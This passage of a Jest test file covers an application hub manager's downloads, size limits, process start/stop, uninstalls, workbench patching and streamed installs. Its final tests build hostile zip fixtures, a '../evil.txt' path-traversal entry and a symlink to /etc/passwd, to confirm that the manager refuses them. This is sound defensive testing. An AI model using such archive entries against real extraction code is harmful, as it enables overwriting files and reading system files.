    await expect(h.manager.startDownload(HELLO)).resolves.toEqual({ success: true, version: '1.1.0' });
    expect(fs.existsSync(path.join(h.root, 'tamo-hello.zip', 'inside'))).toBe(true);

    // An install root that has become a file.
    const file = path.join(h.dir, 'not-a-folder');
    fs.writeFileSync(file, 'x');
    h.settings.set('installPath', file);
    await expect(h.manager.startDownload(HELLO)).resolves.toMatchObject({
      success: false,
      error: expect.any(String),
    });
  });

  it('refuses a package longer than the download limit, announced or not', async () => {
    useHarness({ maxDownloadBytes: 256 });
    await h.manager.getAppsStatus(token());
    const refusal = { success: false, error: HTTP_BODY_TEXTS.tooLarge(256) };
    expect(await h.manager.startDownload(HELLO)).toEqual(refusal);
    svc.faults.queue('GET', FULL_PATH, { kind: 'no-content-length' });
    expect(await h.manager.startDownload(HELLO)).toEqual(refusal);
    expect(fs.readdirSync(h.root)).toEqual([]);
  });

  it('reads no catalogue reply over its cap, and no release descriptor over its own', async () => {
    const pad = 'x'.repeat(REPLY_BODY_LIMITS.serviceEnvelope);
    const records = (await callCatalogue()).data;
    svc.faults.queue('GET', '/api/hub/apps', {
      kind: 'reply',
      status: 200,
      body: { success: true, data: records, pad },
    });
    expect(await h.manager.getAppsStatus(token())).toEqual([]);
    expect(h.log).toContain(
      `getAppsStatus: /api/hub/apps 读取失败: ${HTTP_BODY_TEXTS.tooLarge(REPLY_BODY_LIMITS.serviceEnvelope)}`,
    );

    svc.faults.always('GET', DESCRIPTOR_PATH, {
      kind: 'reply',
      status: 200,
      body: {
        ...svc.releases[HELLO]!.descriptor,
        version: '7.7.7',
        pad: 'x'.repeat(REPLY_BODY_LIMITS.releaseDescriptor),
      },
    });
    h.manager.invalidateAppsStatusCache();
    expect(byId(await h.manager.getAppsStatus(token()), HELLO)!.version).toBe('1.0.0');
  });
});

/** The catalogue as the stand-in answers the teacher (for building oversized copies of it). */
async function callCatalogue(): Promise<{ data: unknown[] }> {
  const r = await callService(svc, 'GET', '/api/hub/apps?clientVersion=1.0.0', { token: token() });
  return r.json as { data: unknown[] };
}

describe('start, stop and uninstall', () => {
  async function installed(): Promise<string> {
    await h.manager.getAppsStatus(token());
    expect((await h.manager.startDownload('tamo-hello')).success).toBe(true);
    return path.join(appFolder(), 'run');
  }

  it('gives the program the host token and no signing key, and reports its exit code', async () => {
    const run = await installed();
    fs.mkdirSync(run, { recursive: true });
    fs.writeFileSync(path.join(run, 'exit-code'), '7');
    const t = token();
    expect(await h.manager.startApp('tamo-hello', t, 'refresh-1')).toEqual({ success: true });
    const stopped = await waitFor(
      () => h.events.find((e) => e.channel === 'app-stopped')?.payload,
      'app-stopped',
    );
    expect(stopped).toEqual({ appId: 'tamo-hello', code: 7, signal: null });
    const env = fs.readFileSync(path.join(run, 'env.txt'), 'utf8');
    expect(env).toContain(`ORVANE_HUB_TOKEN=${t}\n`);
    expect(env).toContain('ORVANE_HUB_REFRESH_TOKEN=refresh-1\n');
    expect(env).toContain(`ORVANE_HUB_API_BASE=${svc.apiBase}\n`);
    expect(env).not.toMatch(/^HUB_|^hub_|NODE_OPTIONS|the-hub-signing-key/m);
    expect(fs.readFileSync(path.join(run, 'args.txt'), 'utf8').trim()).toBe('--from-hub');
    expect(h.manager.isAppRunning('tamo-hello')).toBe(false);
    expect(h.log.join('\n')).not.toContain(t);
  });

  it('stops the child and its grandchild, refuses a second start meanwhile', async () => {
    const run = await installed();
    expect((await h.manager.startApp('tamo-hello', token())).success).toBe(true);
    const child = Number(
      await waitFor(
        () =>
          fs.existsSync(path.join(run, 'child.pid')) && fs.readFileSync(path.join(run, 'child.pid'), 'utf8'),
        'child',
      ),
    );
    const grandchild = Number(fs.readFileSync(path.join(run, 'grandchild.pid'), 'utf8'));
    started.push(child, grandchild);
    expect(h.manager.isAppRunning('tamo-hello')).toBe(true);
    await expect(h.manager.startApp('tamo-hello', token())).rejects.toThrow(
      new StartRefusal(T.alreadyRunning),
    );
    expect(h.manager.stopApp('tamo-hello')).toEqual({ success: true });
    await waitFor(() => !alive(child) && !alive(grandchild), 'both processes to end');
    expect(h.manager.stopApp('tamo-hello')).toEqual({ success: false, error: T.notRunning });
    const stopped = await waitFor(
      () => h.events.find((e) => e.channel === 'app-stopped')?.payload,
      'app-stopped',
    );
    expect(stopped).toMatchObject({ appId: 'tamo-hello', code: null, signal: 'SIGKILL' });
  });

  it('runs a Python application with the interpreter, its arguments and no token', async () => {
    await h.manager.getAppsStatus(token());
    expect((await h.manager.startDownload('tamo-pyapp')).success).toBe(true);
    expect((await h.manager.startApp('tamo-pyapp', token())).success).toBe(true);
    const ran = path.join(h.root, 'TamoPyApp', 'ran.json');
    await waitFor(() => h.events.some((e) => e.channel === 'app-stopped'), 'python to end');
    expect(JSON.parse(fs.readFileSync(ran, 'utf8'))).toMatchObject({
      version: '1.1.0',
      argv: ['--lesson', '3'],
      token: '',
      cwd: path.join(h.root, 'TamoPyApp'),
    });
  });

  it('refuses to start what is not installed or not the manager’s', async () => {
    await h.manager.getAppsStatus(token());
    await expect(h.manager.startApp('tamo-hello', token())).rejects.toThrow(T.appNotInstalled);
    expect(await h.manager.startApp('tamo-notes', token())).toEqual({ success: false, error: T.openInside });
  });

  it('answers the hint of an externally installed application, which then shows not installed', async () => {
    await h.manager.getAppsStatus(token(ADMIN));
    expect(h.manager.uninstallApp('tamo-netdisk')).toEqual({
      success: false,
      error: '请在系统设置里卸载网盘工具',
    });
    expect(h.manager.uninstallingApps.has('tamo-netdisk')).toBe(true);
    expect(h.manager.uninstallApp('tamo-notes')).toEqual({ success: false, error: T.managedNoUninstall });
  });

  it('uninstalls by removing the folder; the application then shows not installed', async () => {
    await installed();
    expect(h.manager.uninstallApp('tamo-hello')).toEqual({ success: true });
    expect(fs.existsSync(appFolder())).toBe(false);
    expect(h.settings.get('apps')).not.toHaveProperty('tamo-hello');
    h.manager.invalidateAppsStatusCache();
    expect(byId(await h.manager.getAppsStatus(token()), 'tamo-hello')!.status).toBe('not_installed');
  });
});

describe('workbench', () => {
  it('installs the code package and starts it through the hub entry’s workbench host', async () => {
    const admin = token(ADMIN);
    const entry = byId(await h.manager.getAppsStatus(admin), 'tamo-create')!;
    expect(await h.manager.startDownload('tamo-create', entry.downloadUrl, entry.version)).toEqual({
      success: true,
      version: '1.0.0',
    });
    const folder = path.join(fs.realpathSync(h.root), 'tamo-create');
    expect(JSON.parse(fs.readFileSync(path.join(folder, 'version.json'), 'utf8')).version).toBe('1.0.0');
    expect(fs.readdirSync(h.root)).toEqual(['tamo-create']);

    expect(await h.manager.startApp('tamo-create', admin)).toEqual({ success: true });
    await waitFor(() => h.events.some((e) => e.channel === 'app-stopped'), 'workbench to end', 60_000);
    const probe = JSON.parse(fs.readFileSync(path.join(h.dir, 'workbench-probe.json'), 'utf8'));
    expect(probe.identity).toMatchObject({ name: 'tamo-create', version: '1.0.0', appPath: folder });
    expect(probe.identity.userData).toBe(path.join(h.dir, 'config', 'tamo-create'));
    expect(probe.env.filter((n: string) => /^hub_/i.test(n))).toEqual([]);
    expect(probe).toMatchObject({ managed: '1', nodeEnv: 'production', token: admin });
    expect(h.log.some((l) => l.includes('startApp: tamo-create stderr: [workbench] started'))).toBe(true);
  });

  /** Puts version 0.9.0 of the workbench in its folder, as an earlier install left it. */
  async function installWorkbench090(): Promise<string> {
    fs.mkdirSync(h.root, { recursive: true });
    const folder = path.join(fs.realpathSync(h.root), 'tamo-create');
    await extractArchive(fs.readFileSync(svcFile('tamo-create', 'v0.9.0/tamo-create.zip')), folder);
    return folder;
  }

  it('updates the workbench by patch, building the new folder from the release manifest', async () => {
    const folder = await installWorkbench090();
    fs.writeFileSync(path.join(folder, 'stray.txt'), 'not in the release');
    await h.manager.getAppsStatus(token(ADMIN));
    const fullBefore = cdnGets('/tamo-create/latest.zip');
    expect(await h.manager.startDownload('tamo-create')).toEqual({ success: true, version: '1.0.0' });
    expect(cdnGets('/tamo-create/latest.zip')).toBe(fullBefore);
    expect(JSON.parse(fs.readFileSync(path.join(folder, 'package.json'), 'utf8')).version).toBe('1.0.0');
    expect(fs.existsSync(path.join(folder, 'stray.txt'))).toBe(false);
    expect(fs.readdirSync(h.root)).toEqual(['tamo-create']);
    expect(h.settings.get('apps')).toMatchObject({ 'tamo-create': { version: '1.0.0', path: folder } });
  });

  it('falls back to the full code package when the workbench patch holds an undeclared file', async () => {
    const folder = await installWorkbench090();
    await h.manager.getAppsStatus(token(ADMIN));
    svc.faults.queue('GET', '/cdn/app-releases/tamo-create/patches/v0.9.0-to-v1.0.0.zip', {
      kind: 'reply',
      status: 200,
      body: await writeZipBuffer([{ name: 'dist/extra.js', data: 'x', compress: true }]),
    });
    const fullBefore = cdnGets('/tamo-create/latest.zip');
    expect(await h.manager.startDownload('tamo-create')).toEqual({ success: true, version: '1.0.0' });
    expect(cdnGets('/tamo-create/latest.zip')).toBe(fullBefore + 1);
    expect(fs.existsSync(path.join(folder, 'dist', 'extra.js'))).toBe(false);
    expect(h.log).toContain(
      `Workbench patch unavailable; use full code package: ${T.workbenchPatchUndeclared}`,
    );
  });

  it('refuses to install while the workbench runs, or when that cannot be told', async () => {
    await h.manager.getAppsStatus(token(ADMIN));
    h.processQuery.processes.push({ pid: 4242, commandLine: 'x --tamo-builtin-app=tamo-create' });
    expect(await h.manager.startDownload('tamo-create')).toEqual({ success: false, error: T.createRunning });
    h.processQuery.processes.length = 0;
    h.processQuery.fail = true;
    expect(await h.manager.startDownload('tamo-create')).toEqual({ success: false, error: T.createRunning });
  });
});

/**
 * The stand-in's CDN as one that serves byte ranges of full packages: their replies announce
 * ranges, and a request for a range gets that slice of the full reply (faults included).
 */
const rangedFetch: typeof fetch = async (input, init) => {
  const url = String(input);
  const range = new Headers(init?.headers).get('range');
  const response = await fetch(input, init);
  if (!url.endsWith('/latest.zip') || !response.ok) return response;
  const headers = new Headers(response.headers);
  headers.set('accept-ranges', 'bytes');
  if (!range) return new Response(response.body, { status: response.status, headers });
  const body = Buffer.from(await response.arrayBuffer());
  const [, from, to] = /^bytes=(\d*)-(\d*)$/.exec(range) ?? [];
  const start = from ? Number(from) : Math.max(0, body.length - Number(to));
  const end = from && to ? Number(to) : body.length - 1;
  headers.set('content-range', `bytes ${start}-${end}/${body.length}`);
  headers.set('content-length', String(end - start + 1));
  return new Response(body.subarray(start, end + 1), { status: 206, headers });
};

describe('installing while the package downloads (a CDN with byte ranges)', () => {
  beforeEach(() => {
    fs.rmSync(h.dir, { recursive: true, force: true });
    h = makeHarness({ fetch: rangedFetch });
  });

  it('unpacks on the way what the package holds, then writes the markers and swaps', async () => {
    await h.manager.getAppsStatus(token());
    expect(await h.manager.startDownload(HELLO)).toEqual({ success: true, version: '1.1.0' });
    expect(h.log).toContain('startDownload: unpacked while downloading');
    await withZip(svcFile(HELLO, 'latest.zip'), async (zip) => {
      for (const entry of zip.entries.filter((e) => e.kind === 'file'))
        expect(fs.readFileSync(path.join(appFolder(), entry.name))).toEqual(await zip.readEntry(entry));
    });
    expect(fs.statSync(path.join(appFolder(), 'bin', 'hello.exe')).mode & 0o100).not.toBe(0);
    expect(JSON.parse(fs.readFileSync(path.join(appFolder(), 'version.json'), 'utf8'))).toMatchObject({
      version: '1.1.0',
    });
    expect(progressOf(HELLO).slice(-2)).toMatchObject([
      { status: 'installing', progress: 95 },
      { status: 'done', progress: 100 },
    ]);
    expect(fs.readdirSync(h.root)).toEqual(['TamoHello']);
  });

  it.each([
    ['a checksum that differs', null, T.checksumMismatch(HELLO)],
    [
      'a zip-slip entry',
      async () =>
        replaceBytes(
          await writeZipBuffer([
            { name: 'readme.txt', data: 'hi', compress: false },
            { name: 'zz/evil.txt', data: 'owned', compress: true },
          ]),
          'zz/',
          '../',
        ),
      T.extractFailed(T.entryUnsafe('../evil.txt')),
    ],
    [
      'a symlink entry',
      () =>
        writeZipBuffer([
          { name: 'readme.txt', data: 'hi', compress: false },
          { name: 'bin/link', data: '/etc/passwd', compress: false, mode: 0o120777 },
        ]),
      T.extractFailed(T.entrySymlink('bin/link')),
    ],
  ] as const)('refuses %s and leaves the installed folder as it was', async (_what, body, error) => {
    expect((await refusedPackage(body ? await body() : null)).error).toBe(error);
    expect(fs.existsSync(path.join(h.root, 'evil.txt'))).toBe(false);
    // Refused on the streamed way, not after a download into a file.
    expect(h.log.some((line) => line.includes('file magic bytes'))).toBe(false);
  });
});
